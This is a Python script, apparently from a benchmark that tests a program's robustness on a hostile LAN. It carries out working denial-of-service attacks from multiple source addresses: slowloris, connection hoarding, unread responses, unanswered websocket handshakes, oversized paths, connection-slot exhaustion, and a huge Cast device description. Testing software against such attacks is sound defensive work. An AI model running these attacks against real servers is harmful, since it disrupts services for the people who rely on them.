#!/usr/bin/env python3
"""Attacks on the program's servers from several LAN addresses, for the
hostile-LAN benchmark; run inside the benchmark's attacker namespace. Each
attack runs until --lifetime seconds have passed or the process is ended.

  castdesc   serves a Cast description of 200,000 elements (about 2.6 MB) at
             http://<address>:8008/ssdp/device-desc.xml on every address
  keepalive  16 keep-alive connections an address to --target, one request
             on each every 50 s
  slowloris  16 connections an address to --target, each sending a request
             head one byte every 5 s
  noread     16 connections an address to --target, each sending a request
             for --path and never reading the answer
  wsclose    5 websocket handshakes a second an address to --target whose
             connections are kept open and never read, so that no closing
             handshake is answered (at most 200 an address)
  longpath   4 connections an address to --target, each sending requests for
             a path of 15 KB, one after another
  makeroom   --stalled connections an address to --target whose request head
             never ends, --paused ones that ask for --path and never read the
             answer, and --kept ones that read the answer and are kept open;
             a new one is opened at once for each that the server closes,
             and the last line "figures: ..." says how many the server closed

A line "ready" comes once every address serves or has started its attack."""

import argparse
import base64
import os
import select
import signal
import socket
import socketserver
import threading
import time


def connect(address, target):
    sock = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
    sock.settimeout(10)
    sock.bind((address, 0))
    sock.connect(target)
    return sock


def request(path, host, extra=""):
    return ("GET %s HTTP/1.1\r\nHost: %s\r\n%s\r\n" % (path, host, extra)).encode()


def drain(sock):
    """Reads what has arrived without waiting; False once the peer closed."""
    sock.setblocking(False)
    try:
        while True:
            data = sock.recv(65536)
            if not data:
                return False
    except BlockingIOError:
        return True
    except OSError:
        return False
    finally:
        sock.setblocking(True)


def keep_connections(address, target, count, open_one, tend, deadline):
    """Keeps `count` connections from the address open: opens them, tends
    each one on every round, opens a new one for each that was closed."""
    held = []
    while time.time() < deadline:
        while len(held) < count and time.time() < deadline:
            try:
                held.append(open_one(address, target))
            except OSError:
                time.sleep(0.5)
                break
        alive = []
        for entry in held:
            if tend(entry):
                alive.append(entry)
            else:
                entry[0].close()
        held = alive
        time.sleep(1)
    for entry in held:
        entry[0].close()


def keepalive_attack(address, target, args, deadline):
    def open_one(address, target):
        sock = connect(address, target)
        sock.sendall(request("/ping", target[0]))
        return [sock, time.time()]

    def tend(entry):
        if not drain(entry[0]):
            return False
        if time.time() - entry[1] >= 50:
            entry[1] = time.time()
            try:
                entry[0].sendall(request("/ping", target[0]))
            except OSError:
                return False
        return True

    keep_connections(address, target, 16, open_one, tend, deadline)


def slowloris_attack(address, target, args, deadline):
    head = request("/ping", target[0], "X-Padding: %s\r\n" % ("a" * 4000))

    def open_one(address, target):
        sock = connect(address, target)
        return [sock, time.time(), 0]

    def tend(entry):
        if not drain(entry[0]):
            return False
        if time.time() - entry[1] >= 5 and entry[2] < len(head) - 4:
            entry[1] = time.time()
            try:
                entry[0].sendall(head[entry[2]:entry[2] + 1])
            except OSError:
                return False
            entry[2] += 1
        return True

    keep_connections(address, target, 16, open_one, tend, deadline)


def noread_attack(address, target, args, deadline):
    def open_one(address, target):
        sock = connect(address, target)
        sock.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, 4096)
        sock.sendall(request(args.path, target[0]))
        return [sock]

    def tend(entry):
        # Never reads: only notices a connection the server has ended.
        try:
            return entry[0].recv(1, socket.MSG_PEEK | socket.MSG_DONTWAIT) != b""
        except BlockingIOError:
            return True
        except OSError:
            return False

    keep_connections(address, target, 16, open_one, tend, deadline)


def wsclose_attack(address, target, args, deadline):
    held = []
    while time.time() < deadline:
        for _ in range(5):
            if len(held) >= 200:
                held.pop(0).close()
            try:
                sock = connect(address, target)
                key = base64.b64encode(os.urandom(16)).decode()
                sock.sendall(request("/", "%s:%d" % target,
                                     "Upgrade: websocket\r\nConnection: Upgrade\r\n"
                                     "Sec-WebSocket-Key: %s\r\nSec-WebSocket-Version: 13\r\n" % key))
                held.append(sock)
            except OSError:
                pass
        time.sleep(1)
    for sock in held:
        sock.close()


def longpath_attack(address, target, args, deadline):
    path = "/" + "a" * (15 * 1024)

    def run():
        while time.time() < deadline:
            try:
                sock = connect(address, target)
                while time.time() < deadline:
                    sock.sendall(request(path, target[0]))
                    if not sock.recv(65536):
                        break
            except OSError:
                time.sleep(0.2)

    workers = [threading.Thread(target=run, daemon=True) for _ in range(4)]
    for worker in workers:
        worker.start()
    for worker in workers:
        worker.join()


class RoomFigures:
    """What the makeroom attack's threads saw, summed over them."""

    KINDS = ("stalled", "paused", "kept")

    def __init__(self):
        self.lock = threading.Lock()
        self.start = time.time()
        self.counts = {"opened": 0, "answered": 0, "refused": 0}
        self.counts.update({kind + " closed": 0 for kind in self.KINDS})

    def add(self, what):
        with self.lock:
            self.counts[what] += 1

    def line(self):
        seconds = max(time.time() - self.start, 0.001)
        c = self.counts
        closed = ", ".join("%d %s (%.0f a second)" % (c[kind + " closed"], kind, c[kind + " closed"] / seconds)
                           for kind in self.KINDS)
        return ("figures: makeroom opened %d (%.0f a second), %d answered; the server closed %s; "
                "%d failed to connect" % (c["opened"], c["opened"] / seconds, c["answered"], closed, c["refused"]))


ROOM = RoomFigures()


def makeroom_attack(address, target, args, deadline):
    whole = request(args.path, target[0])
    stalled_head = whole[:len(whole) // 2]
    poller = select.poll()
    held = {}  # fd: [socket, kind, answered]
    # A paused connection never reads its answer: once that came, only the
    # server's end of the connection is watched.
    ending = select.POLLRDHUP | select.POLLHUP | select.POLLERR

    def open_one(kind):
        sock = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
        sock.settimeout(2)
        try:
            sock.bind((address, 0))
            sock.connect(target)
            sock.sendall(stalled_head if kind == "stalled" else whole)
        except OSError:
            sock.close()
            ROOM.add("refused")
            time.sleep(0.05)
            return False
        ROOM.add("opened")
        sock.setblocking(False)
        held[sock.fileno()] = [sock, kind, False]
        poller.register(sock, select.POLLIN | ending)
        return True

    wanted = ["stalled"] * args.stalled + ["paused"] * args.paused + ["kept"] * args.kept
    for kind in wanted:
        open_one(kind)
    while time.time() < deadline:
        for fd, events in poller.poll(200):
            sock, kind, answered = held[fd]
            closed = bool(events & ending)
            if kind == "paused":
                if not answered and events & select.POLLIN:
                    try:
                        answered = sock.recv(1, socket.MSG_PEEK) != b""
                    except OSError:
                        pass
                    if answered:
                        held[fd][2] = True
                        ROOM.add("answered")
                        poller.modify(sock, ending)
            elif not closed:
                try:
                    data = sock.recv(65536)
                except BlockingIOError:
                    continue
                except OSError:
                    data = b""
                closed = not data
                if data and not answered:
                    held[fd][2] = True
                    ROOM.add("answered")
            if not closed:
                continue
            poller.unregister(sock)
            del held[fd]
            sock.close()
            ROOM.add(kind + " closed")
            while time.time() < deadline and not open_one(kind):
                pass
    for sock, _, _ in held.values():
        sock.close()


class CastDescription(socketserver.StreamRequestHandler):
    body = None

    def handle(self):
        while self.rfile.readline(4096) not in (b"\r\n", b"\n", b""):
            pass
        head = ("HTTP/1.1 200 OK\r\nContent-Type: text/xml\r\nContent-Length: %d\r\n"
                "Connection: close\r\n\r\n" % len(self.body)).encode()
        try:
            self.wfile.write(head + self.body)
        except OSError:
            pass


class Server(socketserver.ThreadingTCPServer):
    daemon_threads = True
    allow_reuse_address = True


def castdesc_serve(addresses, deadline):
    elements = "".join("<e%d/>" % i for i in range(200000))
    CastDescription.body = ('<?xml version="1.0"?><root><device><friendlyName>Huge</friendlyName>%s'
                            "</device></root>" % elements).encode()
    for address in addresses:
        server = Server((address, 8008), CastDescription)
        threading.Thread(target=server.serve_forever, daemon=True).start()
    print("ready", flush=True)
    time.sleep(max(0, deadline - time.time()))


ATTACKS = {"keepalive": keepalive_attack, "slowloris": slowloris_attack, "noread": noread_attack,
           "wsclose": wsclose_attack, "longpath": longpath_attack, "makeroom": makeroom_attack}


def main():
    parser = argparse.ArgumentParser()
    parser.add_argument("mode", choices=["castdesc"] + sorted(ATTACKS))
    parser.add_argument("--address", required=True, action="append", help="a source address (repeatable)")
    parser.add_argument("--target", default="", help="host:port of the attacked server")
    parser.add_argument("--path", default="/", help="the path asked for by noread and makeroom")
    parser.add_argument("--stalled", type=int, default=2, help="stalled connections an address (makeroom)")
    parser.add_argument("--paused", type=int, default=1, help="paused connections an address (makeroom)")
    parser.add_argument("--kept", type=int, default=0, help="kept connections an address (makeroom)")
    parser.add_argument("--lifetime", type=float, default=60)
    args = parser.parse_args()
    deadline = time.time() + args.lifetime
    if args.mode == "castdesc":
        castdesc_serve(args.address, deadline)
        return
    host, port = args.target.rsplit(":", 1)
    target = (host, int(port))
    workers = [threading.Thread(target=ATTACKS[args.mode], args=(address, target, args, deadline), daemon=True)
               for address in args.address]
    if args.mode == "makeroom":
        def finish(*_):
            print(ROOM.line(), flush=True)
            os._exit(0)

        signal.signal(signal.SIGTERM, finish)
    for worker in workers:
        worker.start()
    print("ready", flush=True)
    for worker in workers:
        worker.join(max(0, deadline - time.time()) + 5)
    if args.mode == "makeroom":
        print(ROOM.line(), flush=True)


if __name__ == "__main__":
    main()
